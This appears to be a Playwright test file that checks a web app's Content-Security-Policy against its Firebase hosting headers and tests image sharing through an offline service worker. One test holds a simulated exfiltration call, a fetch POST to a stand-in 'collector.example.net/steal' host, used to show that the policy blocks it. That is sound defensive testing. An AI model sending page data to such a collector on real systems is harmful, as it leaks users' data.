import { readFileSync } from 'node:fs';
import { test as plain } from '@playwright/test';
import { atRest, expect, onlyTheAppAnswers, openShell, test, waitForOfflineWorker } from './support/app';
import { demoDocuments, seedStore } from './support/feeds';
import { recordShares, shares } from './support/share';

const directive = (policy: string, name: string) =>
  policy.split(/;\s*/).find((entry) => entry.startsWith(`${name} `)) ?? '';

interface HeaderRule {
  source: string;
  headers: { key: string; value: string }[];
}
const hostingHeaders = (
  JSON.parse(readFileSync(new URL('../firebase.json', import.meta.url), 'utf8')) as {
    hosting: { headers: HeaderRule[] };
  }
).hosting.headers;
const hostingPolicy =
  hostingHeaders
    .find((rule) => rule.source === '/index.html')
    ?.headers.find((entry) => entry.key === 'Content-Security-Policy')?.value ?? '';

plain.describe('the content security policy', () => {
  plain(
    'the built page lists the hosts it talks to, the same as the hosting sends; nothing may frame it',
    async ({ page, baseURL }) => {
      await onlyTheAppAnswers(page, baseURL);
      await page.goto('./');
      const policy = (await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')) ?? '';
      const connect = directive(policy, 'connect-src');
      expect(connect.split(' ')).toEqual(expect.arrayContaining(["'self'", 'https://firestore.googleapis.com']));
      expect(connect.split(' ')).not.toContain('https:');
      expect(directive(hostingPolicy, 'connect-src')).toBe(connect);
      expect(directive(hostingPolicy, 'frame-ancestors')).toBe("frame-ancestors 'none'");

      // A host the policy does not list is refused to the page's own code.
      const refused = await page.evaluate(async () => {
        const violation = new Promise<string>((resolve) =>
          document.addEventListener('securitypolicyviolation', (event) => resolve(event.violatedDirective), {
            once: true,
          }),
        );
        await fetch('https://collector.example.net/steal', { method: 'POST', body: 'x' }).catch(() => undefined);
        return violation;
      });
      expect(refused).toBe('connect-src');
    },
  );
});

test.describe('sharing a picture of a host the policy does not list', () => {
  test.use({ serviceWorkers: 'allow' });

  test('goes through the offline worker, and hands the sheet the picture itself', async ({ page, context }) => {
    const harvest = demoDocuments('events')[0] ?? {};
    const picture = readFileSync(new URL(`../public/${harvest.thumb ?? ''}`, import.meta.url));
    const foreign = 'https://pictures.example.net/events/harvest.jpg';
    await seedStore(page, { events: [{ ...harvest, thumb: foreign }] });
    // The worker's own requests are seen by the context's routes, not the page's.
    await context.route(foreign, (route) =>
      route.fulfill({
        contentType: 'image/jpeg',
        headers: { 'access-control-allow-origin': '*' },
        body: picture,
      }),
    );
    await recordShares(page);
    await openShell(page);
    await waitForOfflineWorker(page);
    await page.getByRole('list', { name: 'Events' }).getByRole('button', { name: harvest.title }).tap();
    await atRest(page);
    await page.getByRole('button', { name: 'Share' }).tap();
    await expect.poll(() => shares(page)).toHaveLength(1);
    const [shared] = await shares(page);
    expect(shared?.files?.[0]?.bytes).toEqual(Array.from(picture));
  });
});
